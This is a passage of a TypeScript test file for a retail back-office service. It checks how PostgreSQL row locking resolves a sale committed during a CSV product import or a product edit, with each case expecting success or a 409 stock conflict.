      message: 'The service is busy with other passwords; please try again.',
    });
    // The demo member plus one for each 200: an add answered 503 must leave no member behind.
    expect((await call('GET', `stores/${svc.demo.storeId}/staff`)).body.staff).toHaveLength(1 + codes.filter((c) => c === 200).length);
  });
});

// Only PostgreSQL lets a sale run beside a save of the back office (SQLite's store lock is its
// write lock). A sale is held open on its own connection while the save reaches the same row.
describe.skipIf(!DIALECTS.includes('postgres'))('on postgres, a sale that commits under a save', () => {
  const office = managedService('postgres');
  const { call } = office;
  let seller: pg.Client;
  beforeEach(async () => {
    seller = new pg.Client({ connectionString: office.svc.databaseUrl });
    await seller.connect();
  });
  afterEach(() => seller.end());

  /** Sells one of the product on its own connection and commits once `save` is waiting for the row. */
  const sellDuring = async <T>(productId: number, save: () => Promise<T>): Promise<T> => {
    await seller.query('begin');
    // This update locks the row until the commit. It raises the version as well, so the save finds
    // both the stock and the version moved.
    await seller.query('update products set stock_qty = stock_qty - 1, version = version + 1 where id = $1', [productId]);
    const pid = (await seller.query('select pg_backend_pid() as pid')).rows[0].pid;
    // Started but not awaited: it cannot finish before the commit below, so waiting for it here
    // would hang the test.
    const saving = save();
    for (;;) {
      // Asks PostgreSQL which sessions are waiting for this one. A fixed pause could commit too
      // early, and the save would then simply run after the sale without ever meeting it.
      const { rows } = await seller.query('select count(*)::int as n from pg_stat_activity where $1 = any(pg_blocking_pids(pid))', [pid]);
      if (rows[0].n > 0) break;
      await new Promise((r) => setTimeout(r, 5));
    }
    await seller.query('commit');
    return saving;
  };

  // The first two rows rename product 1 to "Milk", so the import has something to write and meets
  // the lock. The third keeps the name and sets the stock to 50, previewed against 40 and now
  // facing 39. In each case the sale survives: 40 - 1 = 39.
  it.each([
    ['an import that leaves the stock alone keeps the sale', `Milk,2 litre bottle,32.99,,false,40,6001000000018,`, '', 200, 39],
    ['an import of a stock figure that is not asked to set it keeps the sale', `Milk,2 litre bottle,32.99,,false,50,6001000000018,`, '', 200, 39],
    ['an import that sets the stock is refused', `Full Cream Milk,2 litre bottle,32.99,,false,50,6001000000018,`, '&set_stock=true', 409, 39],
  ])('%s', async (_, row, query, code, stock) => {
    const csv = `${HEADER}\n${row}\n`;
    // The preview is made before the sale and with the same query as the import, so the sale is
    // the only thing that changes between the two.
    const shown = await call('POST', `${office.store}/import/preview?file=f.csv${query}`, { raw: csv, type: 'text/csv' });
    const res = await sellDuring(1, () =>
      call('POST', `${office.store}/import?file=f.csv&expect=${shown.body.fingerprint}${query}`, { raw: csv, type: 'text/csv' }),
    );
    expect(res.code).toBe(code);
    expect((await call('GET', `${office.store}/products/1`)).body.product.stock_qty).toBe(stock);
  });

  it.each([
    ['an edit of the price keeps the sale', { price: '31' }, 200, 39],
    ['an edit of the stock is refused with the stock now', { stock_qty: '45' }, 409, 39],
  ])('%s', async (_, changes, code, stock) => {
    // Both edits send the version and stock from before the sale. The price edit is accepted all
    // the same, while the stock edit is refused, because its 45 was meant to replace 40 and the
    // row now holds 39.
    const res = await sellDuring(1, () => call('PATCH', `${office.store}/products/1`, { body: { version: 0, stock_was: 40, changes } }));
    expect(res.code).toBe(code);
    if (code === 409) expect(res.body.fields).toEqual({ stock_qty: 'The stock changed since you opened it: it is 39 now.' });
    expect((await call('GET', `${office.store}/products/1`)).body.product.stock_qty).toBe(stock);
  });
});
